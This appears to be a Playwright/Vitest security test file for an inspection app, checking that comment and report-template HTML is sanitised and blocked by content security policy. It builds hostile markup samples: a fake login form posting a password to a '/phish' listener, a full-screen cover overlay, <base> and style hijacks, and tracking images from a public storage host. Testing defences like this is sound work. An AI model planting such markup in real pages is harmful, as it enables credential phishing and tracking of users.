import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Locator, Page } from 'playwright-core';
import { newPhonePage, screenshotPath, useServedApp } from '../support/browser';
import { expectAccessible, PHONE, TABLET } from '../support/axe';
import { recordPolicyViolations, serveImagesOf } from '../support/policy';
import { startListener, type Listener } from '../support/listener';
import { reportListXml, startSimulatedBackend, type RunningBackend } from '../backend';
import { SyncFeeds } from '../backend/feeds';
import { fullSyncThroughApp, installClock } from '../support/fullsync';
import { downloadReportTemplates, mapDataset, openedFolder } from './mapflow';

const PASSWORD = 'Secret&+=%#1';
/** What the hostile markup would paint the page with, were its style sheet kept. */
const HOSTILE_RED = 'rgb(255, 0, 0)';

/**
 * Markup that asks for a password and posts it to `listener`, restyles the app, names a global and
 * poses as a modal dialog of the app's.
 */
const hostileMarkup = (listener: string, title: string) =>
  `<style>body { background: ${HOSTILE_RED} !important; }</style><base href="${listener}/">` +
  '<div role="alertdialog" aria-modal="true"><p>Your session ends soon.</p></div>' +
  `<form action="${listener}/phish" method="post"><p>${title}: your session expired. Log in again.</p>` +
  '<input name="user" value="JSMITH"><input name="pw" type="password"><select name="s"><option>a</option></select>' +
  '<textarea name="t"></textarea><button>Log in</button></form>' +
  '<p><b>Bold</b> <i>italic</i> <u>under</u><br><span class="note">a span</span></p><ul><li>listed</li></ul>' +
  '<table><tbody><tr><td>cell</td></tr></tbody></table>' +
  `<img id="google" name="google" alt="logo" src="data:image/png;base64,AAAA"><a href="${listener}/more">more</a>`;

/** Markup laid over the whole window, as a log-in page of its own; and one that takes the app's own backdrop class. */
const coverMarkup = (listener: string) =>
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><h2>Session expired</h2>' +
  `<a href="${listener}/login">Log in again</a></div>`;
const backdropMarkup = (listener: string) => `<div class="sig-backdrop"><h2>Session ended</h2><a href="${listener}/login">Log in</a></div>`;

/**
 * Markup that names elements by id: a label for the inbox's route box of inspection 30002, table
 * headers and a description of its own; a live region, an alert and a tab stop ahead of the app's.
 */
const referencesMarkup =
  '<p><label for="route-30002">Add 30002 to the route</label></p>' +
  '<table><thead><tr><th id="permit">Permit</th><th id="state">State</th></tr></thead>' +
  '<tbody><tr><td headers="permit state">BLD-1</td><td headers="state">Open</td></tr></tbody></table>' +
  '<p id="tip">Call the office first.</p>' +
  '<p aria-describedby="tip" tabindex="5" role="status" aria-live="assertive">Gate code 4471</p>' +
  '<p role="alert">Inspection cancelled</p><p role="note" tabindex="-1">A note</p>';

/** A public storage host: whoever owns a folder on it reads who fetched what from it, and when. */
const WATCHER = 'https://storage.googleapis.com/corvela-watch/30001';
/** Every way markup can ask for an image from a host: an image, an inline style, a video poster, a source set, an SVG image. */
const WATCHING_IMAGES = [
  `<img src="${WATCHER}/img.png" alt="seal">`,
  `<div style="width:20px;height:20px;background-image:url(${WATCHER}/style.png)"></div>`,
  `<video poster="${WATCHER}/poster.png" width="20" height="20"></video>`,
  `<img srcset="${WATCHER}/srcset.png 1x" alt="stamp">`,
  `<svg width="20" height="20"><image href="${WATCHER}/svg.png" width="20" height="20"></image></svg>`,
].join('');

/**
 * A template laid out with inline styles: blocks of class "content" 10 px high, more than a
 * page of them, so that one starts in every page-break window; and a box that would cover the
 * window were it not kept in the report body.
 */
const LAYOUT_BLOCK =
  'display:flex;justify-content:space-between;height:10px;margin:0;padding:0 4px;border-left:4px solid rgb(0, 0, 128);font-size:8px;line-height:10px';
const layoutTemplate = (listener: string) =>
  '<h2>Layout Notice</h2>' +
  Array.from(
    { length: 120 },
    (_, i) => `<div class="content" style="${LAYOUT_BLOCK}"><span>Line ${i + 1}</span><b>${i + 1}</b></div>`,
  ).join('') +
  coverMarkup(listener);

/** Everything a form could send with, or restyle or rebase the page with. */
const ACTIVE = 'form, input, button, select, textarea, option, style, base, link, meta, script';

describe('hostile server markup in comments and report templates', () => {
  const served = useServedApp();
  let running: RunningBackend;
  let listener: Listener;
  let listenerUrl = '';

  beforeAll(async () => {
    // Where the hostile forms would post: a server on loopback that records what reaches it.
    listener = await startListener('ok');
    listenerUrl = listener.url;

    const template = (reportname: string, reporttemplate: string) => ({
      foldertype: 'BLD',
      processcode: '31',
      reportname,
      reportdescription: reportname,
      displayflag: 'Y',
      reportType: 'standard',
      reporttemplate,
    });
    running = await startSimulatedBackend({
      tenants: [{ code: 'CVLB', description: 'Beta City' }],
      reportTemplates: reportListXml([
        ...['Site Visit', 'Hostile Notice'].map((reportname) =>
          template(
            reportname,
            `<div class="content"><h2>${reportname}</h2>${hostileMarkup(listenerUrl, 'Report')}<p class="bound">{{reportVar.selectReportName}}</p></div>`,
          ),
        ),
        template('Layout Notice', layoutTemplate(listenerUrl)),
      ]),
    });
    const data = mapDataset().seed('validattachment', [{ attachmentcode: '20', attachmentdesc: 'Report', foldertype: 'BLD' }]);
    // The comment of the first folder is the hostile markup; after it, markup that would cover the
    // screen, and images from a watching host.
    const comment = data.rows('foldercomment').find((r) => r.folderrsn === '7001')!;
    comment.comments = hostileMarkup(listenerUrl, 'Comment');
    data.seed(
      'foldercomment',
      [coverMarkup(listenerUrl), backdropMarkup(listenerUrl), WATCHING_IMAGES, referencesMarkup].map((comments) => ({
        ...comment,
        comments,
      })),
    );
    new SyncFeeds(data, running.login).install(running.backend);
  });
  afterAll(async () => {
    await running?.stop();
    await listener?.close();
  });

  /** The markup as shown: text formatting kept; no form, control, style or base; names that stand for no global; links outside. */
  async function expectDefused(page: Page, shown: Locator): Promise<void> {
    await shown.getByText('your session expired').waitFor();
    expect(await shown.locator(ACTIVE).count()).toBe(0);
    // No role of a modal dialog: only the app's own dialogs hold Escape and the assistive focus.
    expect([
      await shown.locator('[role="dialog"], [role="alertdialog"], [aria-modal]').count(),
      await shown.getByText('Your session ends soon.').count(),
    ]).toEqual([0, 1]);
    expect(await shown.locator('b, i, u, br, span.user-content-note, ul > li, table td').count()).toBe(7);
    expect(await shown.locator('img').getAttribute('id')).toBe('user-content-google');
    const link = shown.getByRole('link', { name: 'more' });
    expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    // Nowhere in the page: no base address, nothing standing in for the maps global, the app's own colours.
    expect(await page.locator('base, form[action^="http://127.0.0.1"]').count()).toBe(0);
    expect(await page.evaluate(() => typeof (window as unknown as { google?: unknown }).google)).toBe('undefined');
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(HOSTILE_RED);
  }

  /**
   * Checks that the point at their centre reaches the controls of the folder overlay (and `more`),
   * at phone and at tablet width: each is scrolled into view first (the tabs scroll sideways). At
   * each width they are read once the page has laid itself out for it; the page ends at phone width.
   */
  async function expectReachable(page: Page, overlay: Locator, more: Locator[] = []): Promise<void> {
    const controls = [
      overlay.getByRole('button', { name: 'Back to Inbox' }),
      overlay.getByRole('button', { name: 'Close', exact: true }),
      ...(await overlay.getByRole('tablist', { name: 'Folder tabs' }).getByRole('tab').all()),
      ...more,
    ];
    const unreached = async () => {
      const missed: string[] = [];
      for (const control of controls) {
        const reached = await control.evaluate((element) => {
          element.scrollIntoView({ block: 'nearest', inline: 'nearest' });
          const box = element.getBoundingClientRect();
          const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
          return hit !== null && element.contains(hit);
        });
        if (!reached) missed.push((await control.innerText()) || ((await control.getAttribute('aria-label')) ?? ''));
      }
      return missed;
    };
    for (const size of [PHONE, TABLET]) {
      await page.setViewportSize(size);
      await expect.poll(unreached, { message: `unreached at ${size.width} px` }).toEqual([]);
    }
    await page.setViewportSize(PHONE);
  }

  /** Fully syncs, takes the report templates, and opens the Comment tab of inspection 30001's folder. */
  async function openComments(page: Page): Promise<Locator> {
    await installClock(page);
    await fullSyncThroughApp(page, served.url, running.url, 'jsmith', PASSWORD);
    await page.getByRole('button', { name: 'Ok' }).click();
    await downloadReportTemplates(page, running.url);
    await page.getByRole('list', { name: 'Inbox' }).getByRole('listitem').filter({ hasText: '30001' }).locator('.row-body').click();
    const overlay = await openedFolder(page);
    await overlay.getByRole('tab', { name: /^Comment/ }).click();
    return overlay;
  }

  it('keeps server markup in its box: nothing covers the overlay, no app class is taken, no image is fetched from an outside host', async () => {
    const context = await served.browser.newContext({ viewport: PHONE });
    const fetched = await serveImagesOf(context, /^https:\/\/storage\.googleapis\.com\//);
    const page = await context.newPage();
    const violations = await recordPolicyViolations(page);
    const overlay = await openComments(page);
    const comments = overlay.getByRole('region', { name: 'Comments' });
    await comments.getByText('Session expired', { exact: true }).waitFor({ state: 'attached' });
    await comments.getByText('Session ended', { exact: true }).waitFor();
    await expectReachable(page, overlay);
    // The backdrop class is the markup's own now: the app's backdrop style does not reach it.
    expect(await comments.locator('.sig-backdrop').count()).toBe(0);
    expect(await comments.locator('.user-content-sig-backdrop').evaluate((e) => getComputedStyle(e).position)).toBe('static');
    await page.screenshot({ path: screenshotPath('hostile-cover-comment') });
    await expectAccessible(page, 'comments kept in their boxes');

    // Every image of the markup from the outside host is refused by the page's policy: none is asked for.
    const watched = (found: { directive: string; blocked: string }[]) =>
      found.filter((v) => v.directive === 'img-src' && v.blocked.startsWith(WATCHER)).map((v) => v.blocked.slice(WATCHER.length));
    await expect
      .poll(async () => watched(await violations()).sort())
      .toEqual(['/img.png', '/poster.png', '/srcset.png', '/style.png', '/svg.png']);
    expect(fetched).toEqual([]);

    // The report body: its cover stays in the body, the toolbar and the tabs stay reachable; its
    // inline layout and its "content" blocks stay, and they still mark where PDF pages start.
    await overlay.getByRole('tab', { name: /^Report/ }).click();
    await overlay.getByRole('button', { name: 'Preview Layout Notice' }).click();
    const report = overlay.getByTestId('report-page').locator('.report-body');
    await report.getByText('Line 120', { exact: true }).waitFor();
    const toolbar = [
      overlay.getByRole('button', { name: 'Back to the report list' }),
      overlay.getByRole('button', { name: 'Attach the report' }),
    ];
    await expectReachable(page, overlay, toolbar);
    const blocks = report.locator('.content');
    expect(await blocks.count()).toBe(120);
    expect(
      await blocks.first().evaluate((e) => {
        const style = getComputedStyle(e);
        return [style.display, style.height, style.borderLeftColor, style.justifyContent];
      }),
    ).toEqual(['flex', '10px', 'rgb(0, 0, 128)', 'space-between']);
    await page.screenshot({ path: screenshotPath('hostile-cover-report'), fullPage: true });
    await expectAccessible(page, 'report kept in its box');

    await overlay.getByRole('button', { name: 'Attach the report' }).click();
    const dialog = page.getByRole('dialog', { name: 'Attach Report' });
    await dialog.getByLabel('Attachment Type').selectOption({ label: 'Report' });
    await dialog.getByRole('button', { name: 'Attach' }).click();
    await page.getByText('Attachment Status: Attached').waitFor({ timeout: 30000 });
    const breaks = () => blocks.evaluateAll((all) => all.filter((e) => (e as HTMLElement).style.pageBreakBefore === 'always').length);
    await expect.poll(breaks).toBeGreaterThanOrEqual(1);
    expect(fetched).toEqual([]);
    await context.close();
  }, 240000);

  it('keeps the ids a comment names to its own elements: its label ticks no route box of the inbox, and it speaks as no live region', async () => {
    const { context, page } = await newPhonePage(served.browser);
    const overlay = await openComments(page);
    const comment = overlay.getByRole('region', { name: 'Comments' }).locator('.folder-comment td').filter({ hasText: 'Gate code 4471' });
    await comment.getByText('Add 30002 to the route').click();
    // The inbox under the folder keeps its route box of 30002 as it was.
    expect(await page.locator('#route-30002').isChecked()).toBe(false);
    const attributes = (selector: string, names: string[]) =>
      comment.locator(selector).evaluateAll((all, wanted) => all.map((e) => wanted.map((n) => e.getAttribute(n))), names);
    expect(await attributes('label', ['for'])).toEqual([['user-content-route-30002']]);
    expect(await attributes('th', ['id'])).toEqual([['user-content-permit'], ['user-content-state']]);
    expect(await attributes('td', ['headers'])).toEqual([['user-content-permit user-content-state'], ['user-content-state']]);
    expect(await attributes('p', ['id', 'aria-describedby', 'tabindex', 'role', 'aria-live'])).toEqual([
      [null, null, null, null, null],
      ['user-content-tip', null, null, null, null],
      [null, 'user-content-tip', null, null, null],
      [null, null, null, null, null],
      [null, null, '-1', 'note', null],
    ]);
    await expectAccessible(page, 'comment naming ids');
    await context.close();
  });

  it('shows a comment and a report with their formatting and nothing that could post, restyle or rebase the page', async () => {
    const { context, page } = await newPhonePage(served.browser);
    const overlay = await openComments(page);
    const comment = overlay
      .getByRole('region', { name: 'Comments' })
      .locator('.folder-comment td')
      .filter({ hasText: 'your session expired' });
    await expectDefused(page, comment);
    await page.screenshot({ path: screenshotPath('hostile-comment') });
    await expectAccessible(page, 'hostile comment');

    await overlay.getByRole('tab', { name: /^Report/ }).click();
    await overlay.getByRole('button', { name: 'Preview Hostile Notice' }).click();
    const report = overlay.getByTestId('report-page').locator('.report-body');
    await expectDefused(page, report);
    // The template's bindings still fill in.
    await expect.poll(() => report.locator('.user-content-bound').innerText()).toMatch(/Hostile Notice$/);
    await page.screenshot({ path: screenshotPath('hostile-report'), fullPage: true });
    await expectAccessible(page, 'hostile report');

    // A form that got into the page anyway cannot send: the page's policy stops its submission.
    const blocked = await page.evaluate(
      (action) =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true });
          const form = document.createElement('form');
          form.method = 'post';
          form.action = action;
          const field = document.createElement('input');
          field.name = 'pw';
          field.value = 'typed secret';
          form.append(field);
          document.body.append(form);
          form.submit();
        }),
      `${listenerUrl}/phish`,
    );
    expect(blocked).toBe('form-action');
    expect(page.url()).toMatch(/#\/main$/);
    expect(listener.received).toEqual([]);

    // With the markup in the page, Escape still closes the folder overlay.
    await page.keyboard.press('Escape');
    await expect.poll(() => overlay.isVisible()).toBe(false);
    await context.close();
  });
});
